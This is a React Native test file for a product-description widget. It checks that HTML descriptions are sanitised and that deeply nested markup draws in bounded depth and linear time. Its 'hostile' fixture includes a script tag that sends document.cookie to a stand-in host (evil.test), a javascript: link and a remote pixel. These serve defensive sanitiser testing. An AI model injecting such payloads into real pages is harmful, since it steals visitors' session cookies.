import { fireEvent, render, screen } from '@testing-library/react-native';
import * as Linking from 'expo-linking';
import React from 'react';

import { DescriptionMediaType } from '@/generated/graphql/schema_types';
import { PlimMessage, PlimMessageProvider } from '@/support/messages';

import { DescriptionHtmlView, MAX_DRAWN_VIEW_DEPTH } from './description_html_view';
import { parseDescriptionHtml } from './html_description';
import { ProductDescriptionWidget } from './product_description_widget';

jest.mock('expo-linking', () => ({ openURL: jest.fn(async () => true) }));

function renderDescription(description: string | null, mediaType: DescriptionMediaType | null) {
  return render(
    <PlimMessageProvider messages={new PlimMessage()}>
      <ProductDescriptionWidget description={description} mediaType={mediaType} />
    </PlimMessageProvider>,
  );
}

/** Everything the view writes, as one text. */
const shownText = () => {
  const texts: string[] = [];
  const walk = (node: unknown) => {
    if (typeof node === 'string') texts.push(node);
    else if (Array.isArray(node)) node.forEach(walk);
    else if (node && typeof node === 'object' && 'children' in node) {
      walk((node as { children: unknown }).children);
    }
  };
  walk(screen.toJSON());
  return texts.join('');
};

/** The deepest nesting of host views, and of host texts, in what is drawn. */
const drawnDepths = () => {
  let views = 0;
  let texts = 0;
  const pending: { node: unknown; views: number; texts: number }[] = [
    { node: screen.toJSON(), views: 0, texts: 0 },
  ];
  for (let entry = pending.pop(); entry; entry = pending.pop()) {
    const { node } = entry;
    if (Array.isArray(node)) {
      node.forEach((child) => pending.push({ ...entry, node: child }));
    } else if (node && typeof node === 'object' && 'type' in node) {
      const { type, children } = node as { type: string; children: unknown };
      const inView = entry.views + (type === 'View' ? 1 : 0);
      const inText = entry.texts + (type === 'Text' ? 1 : 0);
      views = Math.max(views, inView);
      texts = Math.max(texts, inText);
      if (children) pending.push({ node: children, views: inView, texts: inText });
    }
  }
  return { views, texts };
};

const levels = (count: number, level: (index: number) => string) =>
  Array.from({ length: count }, (_, index) => level(index)).join('');

const hostile = [
  '<p>Bonne <b>veste</b>.</p>',
  '<script>globalThis.__ran = true; fetch("https://evil.test/?c=" + document.cookie)</script>',
  '<p><a href="javascript:globalThis.__ran = true">Cliquez ici</a></p>',
  '<p><a href="https://shop.test/guide">Guide des tailles</a></p>',
  '<img src="https://evil.test/pixel.png">',
].join('');

describe('ProductDescriptionWidget', () => {
  afterEach(() => {
    delete (globalThis as { __ran?: unknown }).__ran;
  });

  it('shows an HTML description without its script, and its javascript: link as plain text', () => {
    renderDescription(hostile, DescriptionMediaType.html);

    expect(shownText()).toBe('Bonne veste.Cliquez iciGuide des tailles');
    expect((globalThis as { __ran?: unknown }).__ran).toBeUndefined();
    // Only the https link is a link; the other one is text that does nothing when tapped.
    expect(screen.getAllByRole('link').map((link) => link.props.children)).toEqual([
      ['Guide des tailles'],
    ]);
    fireEvent.press(screen.getByText('Cliquez ici'));
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect((globalThis as { __ran?: unknown }).__ran).toBeUndefined();
  });

  it('opens an https link only when it is tapped', () => {
    renderDescription(hostile, DescriptionMediaType.html);
    expect(Linking.openURL).not.toHaveBeenCalled();
    fireEvent.press(screen.getByRole('link', { name: 'Guide des tailles' }));
    expect(Linking.openURL).toHaveBeenCalledWith('https://shop.test/guide');
  });

  it('shows a plain-text description as written, markup included', () => {
    renderDescription('Taille <b>M</b> & <a href="x">lien</a>', DescriptionMediaType.plain);
    expect(shownText()).toBe('Taille <b>M</b> & <a href="x">lien</a>');
    expect(screen.queryByRole('link')).toBeNull();
  });

  it.each([
    ['absent', null, DescriptionMediaType.html],
    ['only blanks', ' \n\t ', DescriptionMediaType.plain],
    ['markup without text', '<p> </p><script>x()</script>', DescriptionMediaType.html],
  ])('says there is no description when it is %s', (_, description, mediaType) => {
    renderDescription(description, mediaType);
    expect(screen.getByText('Aucune description trouvée')).toBeTruthy();
  });

  it.each([
    ['nested blocks', levels(10_000, (i) => `<div>${i};`) + '</div>'.repeat(10_000)],
    ['unclosed quotes', levels(10_000, (i) => `<blockquote>${i};`)],
    ['unclosed list items', levels(10_000, (i) => `<ul><li>${i};`)],
    ['emphasis and links', levels(10_000, (i) => `<b><a href="https://shop.test/${i}">${i};`)],
  ])('draws 10,000 levels of %s in order, in views of bounded depth', (_, html) => {
    renderDescription(html, DescriptionMediaType.html);

    const shown = shownText().replace(/[•\s]/g, '');
    expect(shown).toBe(levels(10_000, (i) => `${i};`));
    const depths = drawnDepths();
    // The description's own view, then its blocks; a text, a link and a styled piece in it.
    expect(depths.views).toBeLessThanOrEqual(MAX_DRAWN_VIEW_DEPTH + 1);
    expect(depths.texts).toBeLessThanOrEqual(3);
  });

  it.each([
    [
      'blanks that unwrapped tags split, drawn as one',
      (count: number) => `a${' <q>'.repeat(count)} b`,
      () => 'a b',
      (html: string) => renderDescription(html, DescriptionMediaType.html),
    ],
    [
      'line breaks a seller typed, one break each',
      (count: number) => `a${'\n'.repeat(count)}b`,
      (count: number) => `a${'\n'.repeat(count)}b`,
      (html: string) =>
        render(
          <DescriptionHtmlView
            nodes={parseDescriptionHtml(html, { keepLineBreaks: true })}
            style={{}}
            links={false}
          />,
        ),
    ],
  ])('draws a run of %s, in time linear in its length', (_, html, shown, draw) => {
    const drawingTime = (count: number) => {
      const started = performance.now();
      draw(html(count));
      const took = performance.now() - started;
      expect(shownText()).toBe(shown(count));
      screen.unmount();
      return took;
    };
    drawingTime(1_000);
    // Each sample draws often enough to last a while, so the clock's grain does not count; the
    // quickest of several samples, sizes interleaved: a loaded machine only slows some of them.
    // Four times the length may cost 2.5 × 2.5 the time (2.5 a doubling), where a quadratic
    // drawing costs 16: a few tries leave the noise of a busy machine no chance to fail a linear
    // one, and a quadratic one never passes.
    const repeat = Math.max(1, Math.ceil(25 / drawingTime(10_000)));
    const sample = (count: number) => {
      let total = 0;
      for (let time = 0; time < repeat; time++) total += drawingTime(count);
      return total;
    };
    let ratio = Infinity;
    for (let tried = 0; tried < 3 && ratio > 2.5 * 2.5; tried++) {
      const small: number[] = [];
      const quadrupled: number[] = [];
      for (let run = 0; run < 5; run++) {
        small.push(sample(10_000));
        quadrupled.push(sample(40_000));
      }
      ratio = Math.min(ratio, Math.min(...quadrupled) / Math.min(...small));
    }
    expect(ratio).toBeLessThanOrEqual(2.5 * 2.5);
  });

  it('reads a description of another declared type as HTML', () => {
    renderDescription('<p>un</p><script>x()</script>', null);
    expect(shownText()).toBe('un');
  });
});
